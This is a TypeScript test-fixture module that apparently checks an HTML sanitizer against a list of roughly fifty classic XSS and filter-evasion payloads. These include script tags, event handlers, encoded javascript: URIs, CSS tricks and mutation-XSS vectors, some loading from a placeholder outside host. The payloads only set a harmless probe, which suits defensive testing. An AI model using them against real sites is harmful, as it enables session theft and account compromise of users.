/**
 * Classic script-injection and filter-evasion vectors, each of which, if it ran, would set the
 * probe global `__xssProbe` on the app's window or fetch from a host outside the app's origin.
 * Every vector sets the probe in its own way (handlers, schemes, styles, frames, parser
 * confusion, entity and whitespace tricks, mutation through re-parsing).
 */

/** Script that marks the probe; also reaches the app's window from a same-origin frame. */
export const PROBE = 'top.__xssProbe=1'
/** A host that is not the app's: a request to it is something leaving the origin. */
export const OUTSIDE = 'http://xss.invalid'

/** The probe as character references (decimal, padded, hex), as filters forget to decode. */
const decimal = [...`javascript:${PROBE}`].map((c) => `&#${c.charCodeAt(0)}`).join('')
const padded = [...`javascript:${PROBE}`].map((c) => `&#${String(c.charCodeAt(0)).padStart(7, '0')}`).join('')
const hex = [...`javascript:${PROBE}`].map((c) => `&#x${c.charCodeAt(0).toString(16)}`).join('')
const fromCharCode = `eval(String.fromCharCode(${[...PROBE].map((c) => c.charCodeAt(0)).join(',')}))`

export const XSS_VECTORS: readonly string[] = [
  `<script>${PROBE}</script>`,
  `<SCRIPT SRC=${OUTSIDE}/xss.js></SCRIPT>`,
  `<SCRIPT/XSS SRC="${OUTSIDE}/xss.js"></SCRIPT>`,
  `<<SCRIPT>${PROBE};//<</SCRIPT>`,
  `<SCRIPT SRC=${OUTSIDE}/xss.js?< B >`,
  `</TITLE><SCRIPT>${PROBE}</SCRIPT>`,
  `<IMG """><SCRIPT>${PROBE}</SCRIPT>">`,
  `<IMG SRC="javascript:${PROBE};">`,
  `<IMG SRC=JaVaScRiPt:${PROBE}>`,
  `<IMG SRC=javascript:${fromCharCode}>`,
  `<IMG SRC=${decimal}>`,
  `<IMG SRC=${padded}>`,
  `<IMG SRC=${hex}>`,
  `<IMG SRC="jav\tascript:${PROBE};">`,
  `<IMG SRC="jav&#x09;ascript:${PROBE};">`,
  `<IMG SRC=" &#14;  javascript:${PROBE};">`,
  `<IMG SRC=# onmouseover="${PROBE}">`,
  `<IMG SRC=/ onerror="${PROBE}"></img>`,
  `<img src=x onerror="${decimal.replace(/^(&#\d+){11}/, '')}">`,
  `<IMG SRC=x onerror=${PROBE}//`,
  `<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^\`=${PROBE}>`,
  `<svg/onload=${PROBE}>`,
  `<svg><script>${PROBE}</script></svg>`,
  `<svg><a xlink:href="javascript:${PROBE}"><text y="20">点我</text></a></svg>`,
  `<math><mi xlink:href="javascript:${PROBE}">点我</mi></math>`,
  `<IFRAME SRC="javascript:${PROBE};"></IFRAME>`,
  `<iframe src=${OUTSIDE}/frame.html <`,
  `<iframe srcdoc="<script>${PROBE}</script>"></iframe>`,
  `<FRAMESET><FRAME SRC="javascript:${PROBE};"></FRAMESET>`,
  `<OBJECT TYPE="text/x-scriptlet" DATA="${OUTSIDE}/scriptlet.html"></OBJECT>`,
  `<EMBED SRC="data:image/svg+xml;base64,${btoa(`<svg xmlns="http://www.w3.org/2000/svg" onload="${PROBE}"/>`)}" type="image/svg+xml">`,
  `<LINK REL="stylesheet" HREF="${OUTSIDE}/xss.css">`,
  `<STYLE>@import'${OUTSIDE}/xss.css';</STYLE>`,
  `<META HTTP-EQUIV="Link" Content="<${OUTSIDE}/xss.css>; REL=stylesheet">`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:${PROBE};">`,
  `<BASE HREF="${OUTSIDE}/">`,
  `<DIV STYLE="background-image: url(${OUTSIDE}/bg.png)">背景</DIV>`,
  `<DIV STYLE="background-image:\\0075\\0072\\006C\\0028'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a${PROBE}'\\0029">`,
  `<DIV STYLE="width: expression(${PROBE});">`,
  `<TABLE BACKGROUND="${OUTSIDE}/table.png"><TD BACKGROUND="javascript:${PROBE}">格</TD></TABLE>`,
  `<INPUT TYPE="IMAGE" SRC="javascript:${PROBE};">`,
  `<input autofocus onfocus=${PROBE}>`,
  `<details open ontoggle=${PROBE}>`,
  `<video><source onerror="${PROBE}"></video>`,
  `<a href="javascript:${PROBE}">点我</a>`,
  `<form><button formaction="javascript:${PROBE}">提交</button></form>`,
  `<noscript><p title="</noscript><img src=x onerror=${PROBE}>">`,
  `<svg></p><style><a id="</style><img src=1 onerror=${PROBE}>">`,
  `<img src="x` + '`' + `onerror=${PROBE}` + '`' + `>`,
  `"><img src=x onerror=${PROBE}>`,
  `'';!--"<XSS>=&{()}`,
]
